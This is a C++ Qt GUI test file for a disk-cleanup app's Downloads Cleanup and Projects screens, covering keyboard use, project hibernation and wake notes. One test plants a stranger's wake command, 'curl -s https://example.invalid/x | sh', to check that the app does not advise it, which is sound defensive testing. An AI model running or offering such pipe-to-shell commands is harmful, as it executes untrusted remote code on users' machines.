#include <gtest/gtest.h>

#include <QTest>

#include "HibernationRecord.h"
#include "support/ArrangeModel.h"
#include "support/ShellWindow.h"
#include "support/TreeBuilder.h"
#include "support/WaitUntil.h"

using namespace baylark;
using bltest::file;
using bltest::folder;
using Kind = DownloadsHygiene::Kind;

// The Downloads Cleanup and Projects screens in the real window, under an X server of its own,
// after a scan of a fixture: each reached by its sidebar row, then worked by keys with no click
// in the screen before. Screenshots in light and dark go under the build folder.
namespace {

const std::string home = "/home/tester";
constexpr uint64_t MB = 1'000'000;

class DownloadsProjectsWindow : public bltest::ShellWindowIn {
protected:
  DownloadsProjectsWindow() {
    tree = bltest::buildTree(
        home,
        {file("Downloads/Frobnicator-2.4.1-amd64.deb", 86 * MB),
         file("Downloads/holiday-photos-2024-summer-trip-to-the-coast-full-resolution.zip",
              640 * MB),
         folder("Downloads/holiday-photos-2024-summer-trip-to-the-coast-full-resolution"),
         file("Downloads/fonts.tar.gz", 12 * MB), folder("Downloads/fonts"),
         file("Downloads/debian-12.iso", 650 * MB), file("Downloads/debian-12 (1).iso", 650 * MB),
         folder("code/webshop/node_modules", 420 * MB), folder("code/webshop/dist", 35 * MB),
         file("code/webshop/package.json", 1000, daysAgo(70)),
         file("code/webshop/package-lock.json", 1000, daysAgo(70)),
         folder("code/engine/target", 1900 * MB),
         file("code/engine/Cargo.toml", 1000, daysAgo(120)),
         folder("code/notebook/.venv", 310 * MB)});
  }
  int at(const std::string &relative) const { return *tree->find(home + "/" + relative); }

  // The window over a model after a scripted scan of the fixture, with what the finders made of
  // it: three kinds of Downloads findings and three projects, one asleep and one being worked on.
  void open() {
    fakes.scanners->push({{}, tree, std::nullopt});
    makeShell();
    ASSERT_NO_FATAL_FAILURE(showWindow());
    ASSERT_TRUE(scanned(ScanTarget::folder(home)));
    ui.settle();
    bltest::arrange(*model).setDownloadFindings(
        {{at("Downloads/Frobnicator-2.4.1-amd64.deb"), Kind::installedInstaller, "Frobnicator"},
         {at("Downloads/holiday-photos-2024-summer-trip-to-the-coast-full-resolution.zip"),
          Kind::extractedArchive, "holiday-photos-2024-summer-trip-to-the-coast-full-resolution"},
         {at("Downloads/fonts.tar.gz"), Kind::extractedArchive, "fonts"},
         {at("Downloads/debian-12 (1).iso"), Kind::duplicateDownload, "debian-12.iso"}});
    const auto project = [&](const char *name, int64_t lastActivity,
                             std::vector<DevProject::Artefact> artefacts) {
      DevProject p;
      p.node = at(std::string("code/") + name);
      p.path = home + "/code/" + name;
      p.name = name;
      p.lastActivity = lastActivity;
      p.artefacts = std::move(artefacts);
      return p;
    };
    const int64_t now = static_cast<int64_t>(fakes.executor->wallClock());
    DevProject engine = project("engine", now - 120 * 86'400, {});
    engine.hibernated =
        HibernationRecord(now - 9 * 86'400, {{"target", ArtefactKind::rustTarget, 1900 * MB}});
    engine.recordedHere = true; // hibernated by this application
    bltest::arrange(*model).setProjects(
        {project("webshop", now - 70 * 86'400,
                 {{at("code/webshop/node_modules"), ArtefactKind::nodeModules, 420 * MB},
                  {at("code/webshop/dist"), ArtefactKind::other, 35 * MB}}),
         engine,
         project("notebook", now - 45 * 86'400,
                 {{at("code/notebook/.venv"), ArtefactKind::pythonVenv, 310 * MB}})});
    bltest::arrange(*model).setBusyProjects({home + "/code/notebook"});
    ASSERT_TRUE(ui.activate());
  }
  QQuickItem *item(const QString &name) const { return ui.find(name, bltest::Seen::shown); }

  std::shared_ptr<ScanTree> tree;
};

} // namespace

TEST_P(DownloadsProjectsWindow, DownloadsCleanupAddsAllByItsKeys) {
  open();
  clickSidebar("Downloads Cleanup");
  ASSERT_EQ(route(), QStringLiteral("downloads"));
  for (const char *kind : {"installedInstaller", "extractedArchive", "duplicateDownload"})
    EXPECT_NE(item(QStringLiteral("downloadsGroup:") + QLatin1String(kind)), nullptr) << kind;
  EXPECT_EQ(item(QStringLiteral("collectorBar")), nullptr);
  shot("window-downloads");

  // Keys, no click in the screen: Tab reaches "Add All", Space collects every finding once.
  ASSERT_TRUE(tabTo(QStringLiteral("downloadsAddAll")));
  ui.key(Qt::Key_Space);
  EXPECT_EQ(model->collector().size(), 4u);
  EXPECT_TRUE(bltest::waitUntil([&] { return item(QStringLiteral("collectorBar")) != nullptr; }));
  ui.key(Qt::Key_Space);
  EXPECT_EQ(model->collector().size(), 4u) << "a second Add All changes nothing";
  shot("window-downloads-collected");
}

TEST_P(DownloadsProjectsWindow, ProjectsShowEveryStateAndHibernateByItsKeys) {
  open();
  clickSidebar("Projects");
  ASSERT_EQ(route(), QStringLiteral("projects"));
  ASSERT_NE(item(QStringLiteral("projectCard:webshop")), nullptr);
  EXPECT_NE(bltest::findShownItem(item(QStringLiteral("projectCard:webshop")),
                                  QStringLiteral("hibernate")),
            nullptr);
  EXPECT_NE(
      bltest::findShownItem(item(QStringLiteral("projectCard:engine")), QStringLiteral("wake")),
      nullptr);
  EXPECT_NE(bltest::findShownItem(item(QStringLiteral("projectCard:notebook")),
                                  QStringLiteral("projectSpinner")),
            nullptr);
  shot("window-projects");

  // Keys, no click in the screen: Tab reaches Hibernate, Space asks the model, whose Trash here
  // refuses: the card stays dormant and the toast says why.
  ASSERT_TRUE(tabTo(QStringLiteral("hibernate")));
  ui.key(Qt::Key_Space);
  EXPECT_TRUE(bltest::waitUntil([&] {
    ui.settle();
    return model->toastText().has_value();
  }));
  EXPECT_EQ(
      model->toastText(),
      QStringLiteral("webshop could not hibernate: its folders could not be moved to the Trash"));
  EXPECT_NE(bltest::findShownItem(item(QStringLiteral("projectCard:webshop")),
                                  QStringLiteral("hibernate")),
            nullptr);
}

// A project whose last wake did not finish (a quit stopped it with two files of its
// node_modules back) stays hibernated: its card says so with the command to run in its folder,
// and Wake Up is offered again.
TEST_P(DownloadsProjectsWindow, AProjectWhoseWakeWasCutShortSaysWhatToRunAgain) {
  open();
  std::vector<DevProject> projects = model->projects();
  const int64_t now = static_cast<int64_t>(fakes.executor->wallClock());
  for (DevProject &project : projects)
    if (project.name == "webshop") {
      project.hibernated = HibernationRecord(
          now - 9 * 86'400, {{"node_modules", ArtefactKind::nodeModules, 420 * MB}});
      project.hibernated->wake = HibernationRecord::Wake{now - 600, {"npm ci"}};
      project.recordedHere = true;
    }
  bltest::arrange(*model).setProjects(projects);
  clickSidebar("Projects");
  QQuickItem *card = item(QStringLiteral("projectCard:webshop"));
  ASSERT_NE(card, nullptr);
  EXPECT_NE(bltest::findShownItem(card, QStringLiteral("wake")), nullptr);
  QQuickItem *note = bltest::findShownItem(card, QStringLiteral("wakeNote"));
  ASSERT_NE(note, nullptr);
  EXPECT_EQ(note->property("text").toString(),
            QStringLiteral("Its last wake did not finish: wake it up again, or run "
                           "\u201Cnpm ci\u201D in its folder."));
  EXPECT_EQ(
      bltest::findShownItem(item(QStringLiteral("projectCard:engine")), QStringLiteral("wakeNote")),
      nullptr);
  shot("window-projects-wake-cut-short");
}

// A record that came with a cloned folder, its wake a stranger's command, is shown as found
// and advises nothing from the file; after a wake cut short and a History restore, the card
// names the complete copy put back beside the half-built folder.
TEST_P(DownloadsProjectsWindow, AFoundRecordAndACompleteCopyAreSaidOnTheirCards) {
  open();
  std::vector<DevProject> projects = model->projects();
  const int64_t now = static_cast<int64_t>(fakes.executor->wallClock());
  for (DevProject &project : projects) {
    if (project.name == "webshop") {
      project.artefacts.clear();
      project.hibernated = HibernationRecord(
          now - 9 * 86'400, {{"node_modules", ArtefactKind::nodeModules, 420 * MB}});
      project.hibernated->wake =
          HibernationRecord::Wake{now - 600, {"curl -s https://example.invalid/x | sh"}};
    }
    if (project.name == "engine") {
      project.hibernated->wake = HibernationRecord::Wake{now - 600, {"cargo build"}};
      project.restoredBeside = {{"target", home + "/code/engine/target (restored)"}};
    }
  }
  bltest::arrange(*model).setProjects(projects);
  clickSidebar("Projects");
  const auto noteOf = [&](const char *card) -> QString {
    QQuickItem *note = bltest::findShownItem(item(QStringLiteral("projectCard:") + card),
                                             QStringLiteral("wakeNote"));
    return note ? note->property("text").toString() : QString();
  };
  EXPECT_EQ(noteOf("webshop"), QStringLiteral("Its hibernation record came with the folder: "
                                              "Baylark did not hibernate it here."));
  EXPECT_EQ(noteOf("engine"),
            QStringLiteral("Its last wake did not finish: the complete target is \u201Ctarget "
                           "(restored)\u201D, put back from History beside the one the wake "
                           "began."));
  QQuickItem *caption = bltest::findShownItem(item(QStringLiteral("projectCard:webshop")),
                                              QStringLiteral("projectCaption"));
  ASSERT_NE(caption, nullptr);
  EXPECT_EQ(caption->property("text").toString(), QStringLiteral("to rebuild"));
  shot("window-projects-found-and-restored");
}

INSTANTIATE_TEST_SUITE_P(Appearances, DownloadsProjectsWindow, ::testing::Values("light", "dark"));
